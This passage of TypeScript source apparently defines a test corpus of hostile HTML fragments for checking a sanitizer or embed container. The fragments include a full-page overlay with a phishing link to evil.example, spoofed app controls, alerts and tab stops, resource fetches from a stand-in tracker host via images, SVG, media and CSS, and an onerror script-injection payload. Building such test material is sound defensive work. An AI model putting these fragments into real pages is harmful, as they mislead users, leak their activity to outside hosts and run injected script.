    "negative-margin-overlay": `<div style="margin:-2000px;padding:2000px;background:#c00"><a href="https://evil.example/phish">ادامه</a></div>`,
    "data-markers": `<div data-top="true" data-screen-depth="0" aria-hidden="false">marker</div>`,
  },
  // Content that would speak for the app: controls, landmarks and alerts beside its own, a
  // stop ahead of its bar, headings at its own level, an image map whose name is global.
  "in-the-box": {
    "control-roles": `<div role="button" tabindex="0" aria-label="back">back</div><span role="searchbox" aria-label="search">search</span>`,
    landmarks: `<div role="banner"><div role="navigation" aria-label="menu"><a href="https://evil.example/">menu</a></div></div>`,
    "assertive-alert": `<div role="alert" aria-live="assertive" aria-atomic="true" aria-relevant="all">alert</div>`,
    "positive-tabindex": `<a href="https://evil.example/" tabindex="1" accesskey="b">first stop</a>`,
    "owns-and-controls": `<span aria-owns="root" aria-controls="root" aria-activedescendant="root">owns</span>`,
    "top-headings": "<h1>app title</h1><h2>section</h2>",
    "image-map": `<img src="/wp-content/uploads/2024/05/pipette.scan.front.png" usemap="#m" width="300" height="300" alt="map"><map name="m"><area shape="rect" coords="0,0,300,300" href="https://evil.example/map" alt="map"></map>`,
  },
  // Everything the page would fetch by itself from a host outside the site and its media hosts.
  "foreign-request": {
    picture: `<img src="${TRACKER}/picture.png" alt="">`,
    "picture-sources": `<picture><source srcset="${TRACKER}/source.png"><img src="${TRACKER}/fallback.png" alt=""></picture>`,
    "video-and-poster": `<video src="${TRACKER}/video.mp4" poster="${TRACKER}/poster.png" preload="auto"></video>`,
    "media-sources": `<video preload="auto"><source src="${TRACKER}/source.mp4"><track default kind="captions" src="${TRACKER}/track.vtt"></video><audio src="${TRACKER}/sound.mp3" preload="auto"></audio>`,
    "svg-image": `<svg width="10" height="10"><image href="${TRACKER}/svg-image.png" width="10" height="10"/><image xlink:href="${TRACKER}/svg-xlink.png" width="10" height="10"/></svg>`,
    "svg-feimage": `<svg width="10" height="10"><filter id="fe"><feImage href="${TRACKER}/feimage.png"/></filter><rect filter="url(#fe)" width="10" height="10"/></svg>`,
    "svg-paint": `<svg width="10" height="10"><rect fill="url(${TRACKER}/paint.svg#p)" stroke="url(${TRACKER}/stroke.svg#p)" width="10" height="10"/></svg>`,
    "svg-use": `<svg width="10" height="10"><use href="${TRACKER}/use.svg#a"/></svg>`,
    "css-background": `<p style="background: url(${TRACKER}/background.png)">background</p>`,
    "css-other-properties": `<ul style="list-style-image: url('${TRACKER}/list.png'); cursor: url(${TRACKER}/cursor.png), auto"><li style="border: 4px solid; border-image: url(${TRACKER}/border.png) 4; mask-image: url(${TRACKER}/mask.png)">item</li></ul>`,
  },
};

/** The whole corpus, grouped by family in the order above. */
export const hostileFragments: readonly HostileFragment[] = [
  ...Object.entries(table).flatMap(([family, entries]) =>
    Object.entries(entries).map(([id, make]) => ({ id, family: family as Family, html: make(payloads(id)) })),
  ),
  ...Object.entries(escapes).flatMap(([family, entries]) =>
    Object.entries(entries).map(([id, html]) => ({ id, family: family as Family, html })),
  ),
];

/** Plain-text fields carry this: it must show as the characters it is, never become markup. */
export const hostileText = (id: string): string => `<img src=x onerror="${payloads(id).js}">`;
